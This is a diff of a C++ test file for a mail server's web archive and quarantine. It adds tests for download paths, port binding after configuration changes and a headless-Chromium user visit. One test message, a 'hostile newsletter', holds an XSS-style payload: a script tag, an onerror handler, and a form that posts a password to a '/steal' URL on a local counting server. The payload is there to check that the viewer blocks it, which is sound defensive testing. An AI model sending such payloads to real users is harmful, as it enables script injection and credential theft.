@@ -4,7 +4,11 @@
 // ended by the logout) and by headless chromium driven by python3's
 // selenium (tests/web/browser_session.py), each bounded in time; and a
 // visit to webmail in chromium (tests/web/webmail_visit.py); a user's visit
-// to the spam quarantine in chromium (tests/web/quarantine_visit.py).
+// to the spam quarantine in chromium (tests/web/quarantine_visit.py); the
+// archive's downloads below the page wherever the tree puts it; the web
+// interface's port following the configuration; and a new user's visit to
+// the archive as the README leads there, from scripts/run-server on
+// (tests/web/archive_visit.py).
 #include "quarn_web_fixture.h"
 
 #include "message/email.h"
@@ -16,7 +20,12 @@
 #include "tests/support/message/email_samples.h"
 #include "tests/support/net/loopback_port.h"
 #include "tests/support/net/quarn_program.h"
+#include "tests/support/net/run_server_script.h"
+#include "tests/support/net/smtp_sink.h"
 #include "tests/support/run_tool.h"
+#include "tests/support/curl_get.h"
+#include "tests/support/wait_until.h"
+#include "net/archiveproto/archive_results.h"
 #include "tests/support/temp_folder.h"
 #include "users/mailbox/mail_root.h"
 #include "users/mailbox/mailbox_result.h"
@@ -35,7 +44,9 @@
 
 #include <algorithm>
 #include <cctype>
+#include <chrono>
 #include <cstdio>
+#include <functional>
 #include <map>
 #include <csignal>
 #include <filesystem>
@@ -52,6 +63,39 @@ constexpr const char* kChromium = "/usr/bin/chromium";
 constexpr const char* kChromeDriver = "/usr/bin/chromedriver";
 constexpr const char* kPython = "/usr/bin/python3";
 
+// Runs the browser script (below tests/web/) of a visit to base with the
+// user's name and password, the browser's profile (in folder), chromium,
+// chromedriver and its log, then arguments, for at most boundMs, with
+// environment (NAME=value texts) besides its own; its run, and the end of
+// chromedriver's log in *driverText.
+ProgramRun RunBrowserScript(TempFolder& folder, const std::string& base, const std::string& user,
+                            const std::string& password, const char* script, std::vector<std::string> arguments,
+                            std::string* driverText, int32_t boundMs, std::vector<std::string> environment = {})
+{
+    const std::string home = folder.Path("browser");
+    std::filesystem::create_directories(home);
+    const std::string driverLog = home + "/chromedriver.log";
+    const std::string path = SourcePath("/tests/web/") + script;
+    const std::string profile = home + "/profile";
+    std::vector<const char*> argv = {kPython,          path.c_str(), base.c_str(), user.c_str(),     password.c_str(),
+                                     profile.c_str(), kChromium,    kChromeDriver, driverLog.c_str()};
+    for (const std::string& argument : arguments)
+        argv.push_back(argument.c_str());
+    argv.push_back(nullptr);
+    for (const char* variable : {"HOME=", "XDG_CONFIG_HOME=", "XDG_CACHE_HOME="})
+        environment.push_back(variable + home);
+    const ProgramRun visit = RunProgram(argv, folder.Path(), environment, boundMs);
+    const std::string text = std::filesystem::exists(driverLog) ? TempFolder::ReadPath(driverLog) : "";
+    *driverText = text.substr(text.size() > 4000 ? text.size() - 4000 : 0);
+    return visit;
+}
+
+bool BrowserInstalled()
+{
+    return access(kChromium, X_OK) == 0 && access(kChromeDriver, X_OK) == 0 &&
+           RunTool({kPython, "-c", "import selenium"}, 20000).exitCode == 0;
+}
+
 // quarn in a folder of its own: the web interface on a free loopback port
 // with the archive page on (the root of the tree, behind a login), the
 // shipped templates, and ann, an archive administrator, in its user
@@ -63,31 +107,12 @@ protected:
         return "[Archiver]\nWebUIEnable=1\n[Administrator]\nEmailAddressList=ann@local.test\n";
     }
 
-    // Runs the browser script (below tests/web/) with the base URL, ann's
-    // name and password, the browser's profile, chromium, chromedriver and
-    // its log, then arguments, for at most boundMs; its run, and the end of
-    // chromedriver's log in *driverText.
+    // The browser script's run as ann (the free RunBrowserScript).
     ProgramRun RunBrowserScript(const char* script, std::vector<std::string> arguments, std::string* driverText,
                                 int32_t boundMs = 120000)
     {
-        const std::string home = folder.Path("browser");
-        std::filesystem::create_directories(home);
-        const std::string driverLog = home + "/chromedriver.log";
-        const std::string path = SourcePath("/tests/web/") + script;
-        const std::string base = Base();
-        const std::string profile = home + "/profile";
-        std::vector<const char*> argv = {kPython, path.c_str(), base.c_str(), kUser, kPassword, profile.c_str(),
-                                         kChromium, kChromeDriver, driverLog.c_str()};
-        for (const std::string& argument : arguments)
-            argv.push_back(argument.c_str());
-        argv.push_back(nullptr);
-        const ProgramRun visit = RunProgram(argv, folder.Path(),
-                                            {"HOME=" + home, "XDG_CONFIG_HOME=" + home, "XDG_CACHE_HOME=" + home,
-                                             "QUARN_SCREENSHOTS=" + ScreenshotFolder()},
-                                            boundMs);
-        const std::string text = std::filesystem::exists(driverLog) ? TempFolder::ReadPath(driverLog) : "";
-        *driverText = text.substr(text.size() > 4000 ? text.size() - 4000 : 0);
-        return visit;
+        return ::RunBrowserScript(folder, Base(), kUser, kPassword, script, std::move(arguments), driverText, boundMs,
+                                  {"QUARN_SCREENSHOTS=" + ScreenshotFolder()});
     }
     // Where the visit keeps its pictures of the pages, a folder of the
     // build named by the test (emptied first): kept after the test, to be
@@ -100,11 +125,6 @@ protected:
         std::error_code ignored;
         std::filesystem::remove_all(shots, ignored);
         return shots.string();
-    }
-    static bool BrowserInstalled()
-    {
-        return access(kChromium, X_OK) == 0 && access(kChromeDriver, X_OK) == 0 &&
-               RunTool({kPython, "-c", "import selenium"}, 20000).exitCode == 0;
     }
 };
 
@@ -510,4 +530,331 @@ TEST_F(QuarnQuarantineVisit, ChromiumListsViewsReleasesAndDeletesHeldMail)
     ASSERT_NE(ann, nullptr);
     const std::vector<std::string>* white = ann->GetSenderList(1);
     EXPECT_TRUE(white && *white == std::vector<std::string>{"spammer@remote.test"});
+}
+
+namespace {
+
+// The archive page below the spam quarantine, which takes the root of the
+// tree: the archive answers at "/archive/".
+class QuarnArchiveBelowQuarantine : public QuarnArchiveVisit {
+protected:
+    std::string Settings() const override
+    {
+        return QuarnArchiveVisit::Settings() + "[SpamBlocker]\nWebUIEnable=1\n";
+    }
+};
+
+// The answer to a message download below the archive page at page (its
+// path, ending in '/') after ann logged in: the download's own (here, with
+// no store to fetch from, that it cannot be made), never the page again.
+void ExpectDownloadAnswered(const std::function<CurlExchange(const std::string&, std::vector<std::string>)>& curl,
+                            const std::string& page)
+{
+    const CurlExchange login = curl(page, {"--data", std::string("TWK_USER=") + kUser + "&TWK_PASS=" + kPassword});
+    ASSERT_EQ(login.status, 200) << login.body;
+    ASSERT_NE(login.body.find("Archive of ann"), std::string::npos) << login.body;
+    for (const char* download : {"download/?acomp=wael&act=download&prm=eml&ref=1",
+                                 "download/?acomp=wael&act=download&prm=zip&fmt=zip&ref=1"}) {
+        const CurlExchange answer = curl(page + download, {});
+        EXPECT_EQ(answer.status, 404) << download << "\n" << answer.body;
+        EXPECT_EQ(answer.body, "The message cannot be downloaded\n") << download;
+    }
+}
+
+}  // namespace
+
+// The message downloads answer below the archive page wherever the tree
+// puts it: at the root ("/download/"), and below the quarantine
+// ("/archive/download/").
+TEST_F(QuarnArchiveVisit, DownloadsAnswerBelowTheArchiveAtTheRoot)
+{
+    ExpectDownloadAnswered([this](const std::string& path, std::vector<std::string> arguments) {
+        return Curl(path, std::move(arguments));
+    }, "/");
+}
+
+TEST_F(QuarnArchiveBelowQuarantine, DownloadsAnswerBelowTheArchiveAndItsLinksLeadToTheRoot)
+{
+    ExpectDownloadAnswered([this](const std::string& path, std::vector<std::string> arguments) {
+        return Curl(path, std::move(arguments));
+    }, "/archive/");
+    // The page's links to the other areas: the quarantine, the root, at "/".
+    const CurlExchange page = Curl("/archive/");
+    EXPECT_NE(page.body.find("<a title=\"Quarantine\" href=\"/\">"), std::string::npos) << page.body;
+    EXPECT_NE(page.body.find("<a title=\"Settings\" href=\"/settings/\">"), std::string::npos) << page.body;
+    EXPECT_NE(page.body.find("?action=logout"), std::string::npos) << page.body;
+}
+
+namespace {
+
+// quarn with no page of the web interface enabled (the archive page, on by
+// default, switched off), and an administration password for SETCONFIG.
+class QuarnWebInterfaceOff : public QuarnArchiveVisit {
+protected:
+    std::string Settings() const override
+    {
+        return "[Archiver]\nWebUIEnable=0\n[Administrator]\nPassword=" + std::string(kAdminPassword) + "\n";
+    }
+    // quarn is up once its administration server answers and the start
+    // has saved the web interface's login secret into quarn.cfg (a
+    // configuration sent before would race that save).
+    void WaitServing() override
+    {
+        ASSERT_TRUE(WaitUntil(
+            [&] {
+                return child.Ended() || (folder.Read("quarn.cfg").find("LoginSecret=") != std::string::npos &&
+                                         CurlGet(AdminBase() + "/").status != 0);
+            },
+            60000))
+            << folder.Read(kQuarnLog);
+        ASSERT_FALSE(child.Ended()) << folder.Read(kQuarnLog);
+    }
+    std::string AdminBase() const { return "http://127.0.0.1:" + std::to_string(adminPort); }
+    bool WebPortRefuses() { return CurlGet(Base() + "/").status == 0; }
+
+    static constexpr const char* kAdminPassword = "Off-Adm1n-Pw";
+};
+
+}  // namespace
+
+// Without an enabled area the web interface binds no port; a configuration
+// that enables the archive page (SETCONFIG) opens it without a restart,
+// showing the interface's own login form, and one that disables it again
+// (the file edited, SIGHUP) lets the port go.
+TEST_F(QuarnWebInterfaceOff, BindsItsPortOnlyWhileAnAreaIsEnabledAndFollowsTheConfiguration)
+{
+    EXPECT_TRUE(WebPortRefuses()) << CurlGet(Base() + "/").body;
+    std::string on = folder.Read("quarn.cfg");
+    const size_t off = on.find("WebUIEnable=0");
+    ASSERT_NE(off, std::string::npos) << on;
+    on.replace(off, 13, "WebUIEnable=1");
+    const CurlAnswer set = CurlGet(AdminBase() + "/?ACTION=SETCONFIG",
+                                   {"--digest", "-u", std::string("Administrator:") + kAdminPassword,
+                                    "--data-binary", "<CONFIG>" + on + "</CONFIG>"});
+    ASSERT_EQ(set.status, 200) << set.body;
+    CurlAnswer login;
+    EXPECT_TRUE(WaitUntil(
+        [&] {
+            login = CurlGet(Base() + "/");
+            return login.body.find("Keep me logged in") != std::string::npos;
+        },
+        60000))
+        << login.status << "\n" << login.body << folder.Read("logs/Web UI.log") << folder.Read("quarn.cfg")
+        << (child.Ended() ? "quarn ended" : "");
+
+    // The file edited and its change told by SIGHUP; the file's time put
+    // past the window in which a fresh load ignores an edit.
+    std::string again = folder.Read("quarn.cfg");
+    const size_t enabled = again.find("WebUIEnable=1");
+    ASSERT_NE(enabled, std::string::npos) << again;
+    again.replace(enabled, 13, "WebUIEnable=0");
+    folder.Write("quarn.cfg", again);
+    std::filesystem::last_write_time(folder.Path("quarn.cfg"),
+                                     std::filesystem::file_time_type::clock::now() + std::chrono::seconds(60));
+    child.Signal(SIGHUP);
+    EXPECT_TRUE(WaitUntil([&] { return WebPortRefuses(); }, 60000)) << folder.Read("logs/Web UI.log");
+}
+
+namespace {
+
+constexpr const char* kStarterPassword = "Starter-Adm1n-Pw";
+// The attachment of the report: bytes of every value, as a file is.
+std::string ReportAttachment()
+{
+    std::string bytes = "%PDF-1.4\n";
+    for (int i = 0; i < 3000; ++i)
+        bytes.push_back(static_cast<char>((i * 7 + 3) % 256));
+    return bytes;
+}
+
+std::string Base64(const std::string& bytes)
+{
+    static const char kDigits[] = "ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/";
+    std::string out;
+    for (size_t i = 0; i < bytes.size(); i += 3) {
+        const uint32_t n = (static_cast<uint8_t>(bytes[i]) << 16) |
+                           (i + 1 < bytes.size() ? static_cast<uint8_t>(bytes[i + 1]) << 8 : 0) |
+                           (i + 2 < bytes.size() ? static_cast<uint8_t>(bytes[i + 2]) : 0);
+        out += kDigits[(n >> 18) & 63];
+        out += kDigits[(n >> 12) & 63];
+        out += i + 1 < bytes.size() ? kDigits[(n >> 6) & 63] : '=';
+        out += i + 2 < bytes.size() ? kDigits[n & 63] : '=';
+        if ((i / 3 + 1) % 19 == 0)
+            out += "\r\n";
+    }
+    return out + "\r\n";
+}
+
+// The mail of the visit, as sent: a report with an attached file and a
+// hostile newsletter for ann, and a message for bob that ann may not see.
+struct SentMessage {
+    const char* to;
+    std::string text;
+};
+
+std::vector<SentMessage> VisitMail(int countingPort)
+{
+    const std::string counter = "http://127.0.0.1:" + std::to_string(countingPort);
+    return {
+        {"ann@local.test",
+         "From: Carol Sender <carol@remote.test>\r\nTo: ann@local.test\r\nSubject: Quarterly report\r\n"
+         "Message-ID: <report@remote.test>\r\nMIME-Version: 1.0\r\n"
+         "Content-Type: multipart/mixed; boundary=\"b1\"\r\n\r\n"
+         "--b1\r\nContent-Type: text/plain; charset=utf-8\r\n\r\nHello Ann,\r\nThe figures are attached.\r\n"
+         "--b1\r\nContent-Type: application/pdf; name=\"report.pdf\"\r\n"
+         "Content-Disposition: attachment; filename=\"report.pdf\"\r\nContent-Transfer-Encoding: base64\r\n\r\n" +
+             Base64(ReportAttachment()) + "--b1--\r\n"},
+        {"ann@local.test",
+         "From: Mallory <mallory@remote.test>\r\nTo: ann@local.test\r\nSubject: Hostile newsletter\r\n"
+         "Message-ID: <hostile@remote.test>\r\nMIME-Version: 1.0\r\nContent-Type: text/html; charset=utf-8\r\n\r\n"
+         "<html><body><p>Hello reader</p><script>parent.window.pwned=1;document.title='pwned'</script>"
+         "<img src=\"" + counter + "/img\" onerror=\"parent.document.title='pwned'\">"
+         "<link rel=stylesheet href=\"" + counter + "/css\">"
+         "<form method=\"post\" action=\"" + counter + "/steal\"><input name=\"password\" value=\"secret\">"
+         "<input type=\"submit\" value=\"Log in\"></form></body></html>\r\n"},
+        {"bob@local.test",
+         "From: Carol Sender <carol@remote.test>\r\nTo: bob@local.test\r\nSubject: For bob only\r\n"
+         "Message-ID: <bob@remote.test>\r\n\r\nNot for Ann.\r\n"},
+    };
+}
+
+}  // namespace
+
+// A new user's visit, as the README's how-to leads: scripts/run-server with
+// its starter configuration, mail archived over SMTP, the relay sent to a
+// sink (SETCONFIG), a user made with -importusers and given the right to
+// the archive (USERSET), and the user's visit in headless chromium in a
+// time zone of its own (archive_visit.py says which step failed): the
+// list, a search, a message as text and as HTML, its downloads, a resend
+// and a forward, the areas' links, the logout, a user without the right.
+// The downloads are the archived bytes; the resent and the forwarded
+// message reach the sink. The screenshots stay in the build folder
+// (web-screenshots/) to be looked at.
+TEST(ArchiveFromTheReadme, ChromiumSearchesReadsDownloadsResendsAndForwards)
+{
+    if (!BrowserInstalled())
+        GTEST_SKIP() << "chromium, chromium-driver or python3-selenium is not installed (scripts/setup-deps "
+                        "installs them): the browser visit did not run";
+    TempFolder folder;
+    SinkServer sink;
+    std::string error;
+    ASSERT_TRUE(sink.Start(folder, {}, error)) << error;
+    RunServerScript script;
+    ASSERT_EQ(script.Start(folder, kStarterPassword), "");
+    const std::string base = "http://127.0.0.1:" + std::to_string(script.webPort);
+    const std::string admin = "http://127.0.0.1:" + std::to_string(script.adminPort) + "/";
+    const std::vector<std::string> digest = {"--digest", "-u", std::string("Administrator:") + kStarterPassword};
+    // Up once the start has saved the web interface's login secret (a
+    // configuration sent before would race that save) and the web
+    // interface shows its login form.
+    ASSERT_TRUE(WaitUntil(
+        [&] {
+            return script.Server().Ended() ||
+                   (TempFolder::ReadPath(script.run + "/quarn.cfg").find("LoginSecret=") != std::string::npos &&
+                    CurlGet(base + "/").body.find("TWK_USER") != std::string::npos);
+        },
+        180000))
+        << script.Output();
+    ASSERT_FALSE(script.Server().Ended()) << script.Output();
+
+    // The relay sends everything to the sink: the starter configuration
+    // with a smart host, set without a restart.
+    const std::string relay = TempFolder::ReadPath(script.run + "/quarn.cfg") +
+                              "[SMTPSender]\nUseSmartHost=1\nSmartHost=127.0.0.1\nSmartPort=" +
+                              std::to_string(sink.port) + "\nTLS=0\nDomainRoutes=local.test:127.0.0.1:" +
+                              std::to_string(sink.port) + "\n";
+    std::vector<std::string> setConfig = digest;
+    setConfig.insert(setConfig.end(), {"--data-binary", "<CONFIG>" + relay + "</CONFIG>"});
+    const CurlAnswer set = CurlGet(admin + "?ACTION=SETCONFIG", setConfig);
+    ASSERT_EQ(set.status, 200) << set.body;
+
+    const int countingPort = FreeLoopbackPort();
+    const std::vector<SentMessage> mail = VisitMail(countingPort);
+    for (size_t i = 0; i < mail.size(); ++i) {
+        const std::string file = folder.Path("mail" + std::to_string(i) + ".eml");
+        folder.Write("mail" + std::to_string(i) + ".eml", mail[i].text);
+        ToolResult sent;
+        ASSERT_TRUE(WaitUntil(
+            [&] {
+                sent = RunTool({"curl", "-s", "-S", "--max-time", "60", "smtp://127.0.0.1:" +
+                                std::to_string(script.smtpPort), "--mail-from", "carol@remote.test", "--mail-rcpt",
+                                mail[i].to, "-T", file}, 70000);
+                return sent.exitCode == 0 || script.Server().Ended();
+            },
+            120000))
+            << sent.output;
+        ASSERT_EQ(sent.exitCode, 0) << sent.output;
+    }
+
+    // The how-to's users, one with the right to the archive and one
+    // without: the CSV through USERIMPORT, as quarn runs.
+    std::vector<std::string> import = digest;
+    import.insert(import.end(), {"--data-binary", std::string(kUser) + "," + kPassword +
+                                                      ",ann@local.test,Ann Example\r\ndee,Dee-Secret9,dee@local.test,"
+                                                      "Dee Example\r\n"});
+    const CurlAnswer imported = CurlGet(admin + "?ACTION=USERIMPORT&src=csv", import);
+    ASSERT_EQ(imported.status, 200) << imported.body;
+    std::vector<std::string> right = digest;
+    right.insert(right.end(), {"--data-binary", std::string("p=") + kPassword + "\ne=ann@local.test\nd=Ann Example\n"
+                                                "archivereview=on"});
+    const CurlAnswer granted = CurlGet(admin + "?ACTION=USERSET&u=ann", right);
+    ASSERT_EQ(granted.status, 200) << granted.body;
+
+    // The store has indexed the three messages.
+    ASSERT_TRUE(WaitUntil(
+        [&] {
+            const CurlAnswer listed = CurlGet(admin + "?ACTION=EXPORTQUERYLIST", digest);
+            ArchiveResults results;
+            return ParseArchiveResults(listed.body, results) && results.rows.size() == 3;
+        },
+        180000))
+        << TempFolder::ReadPath(script.run + "/logs/Archiver.log");
+
+    const std::string downloads = folder.Path("downloads");
+    const std::string screenshots = BuildFolder() + std::string("/web-screenshots");
+    std::filesystem::create_directories(downloads);
+    std::filesystem::create_directories(screenshots);
+    std::string driverText;
+    const ProgramRun visit =
+        RunBrowserScript(folder, base, kUser, kPassword, "archive_visit.py",
+                         {std::to_string(countingPort), downloads, screenshots, "dee", "Dee-Secret9"}, &driverText,
+                         300000, {"TZ=Asia/Kathmandu"});
+    EXPECT_EQ(visit.exitCode, 0) << "(-1: it ran out of time)\n"
+                                 << visit.output << visit.error << "\nchromedriver's log, the end:\n" << driverText
+                                 << "\nquarn's Web UI log:\n" << TempFolder::ReadPath(script.run + "/logs/Web UI.log");
+    for (const char* step : {"logged in\n", "lists the last days' mail readably\n", "searches\n",
+                             "shows a message as text\n", "downloads the message and its attachment\n",
+                             "resent to the user\n", "forwarded the ticked message\n",
+                             "hostile HTML runs no script, sends no form and loads nothing\n",
+                             "links the settings and logs out\n", "a user without the right is led on\n",
+                             "no console error and every file the pages load found\n"})
+        EXPECT_NE(visit.output.find(step), std::string::npos) << step;
+
+    // The downloads hold the archived bytes: the message as it came (after
+    // the trace lines the server put before it), zipped, and the attached file.
+    const std::string eml = TempFolder::ReadPath(downloads + "/Quarterly_report.eml");
+    EXPECT_TRUE(eml.ends_with(mail[0].text)) << eml.substr(0, 400);
+    const ToolResult unzipped = RunTool({"unzip", "-p", downloads + "/Quarterly_report.zip"}, 30000);
+    EXPECT_TRUE(unzipped.output == eml) << unzipped.output.size() << " bytes unzipped";
+    EXPECT_TRUE(TempFolder::ReadPath(downloads + "/report.pdf") == ReportAttachment());
+
+    // The resent message reached ann, the forwarded one the address given.
+    std::vector<std::string> dumps;
+    EXPECT_TRUE(WaitUntil(
+        [&] {
+            dumps = sink.Dumps();
+            return dumps.size() >= 2;
+        },
+        120000))
+        << TempFolder::ReadPath(script.run + "/logs/SMTP Relay.log");
+    std::vector<std::string> seen;
+    for (const std::string& dump : dumps) {
+        // The envelope recipient, as the sink writes it, tells them apart.
+        const bool archived = dump.find("Subject: [Archived] Quarterly report") != std::string::npos;
+        const bool forwarded = dump.find("<boss@remote.test>") != std::string::npos;
+        const bool resent = dump.find("<ann@local.test>") != std::string::npos;
+        seen.push_back(!archived ? dump.substr(0, 300) : forwarded ? "forwarded" : resent ? "resent" : dump.substr(0, 300));
+    }
+    std::sort(seen.begin(), seen.end());
+    EXPECT_EQ(seen, (std::vector<std::string>{"forwarded", "resent"}));
 }
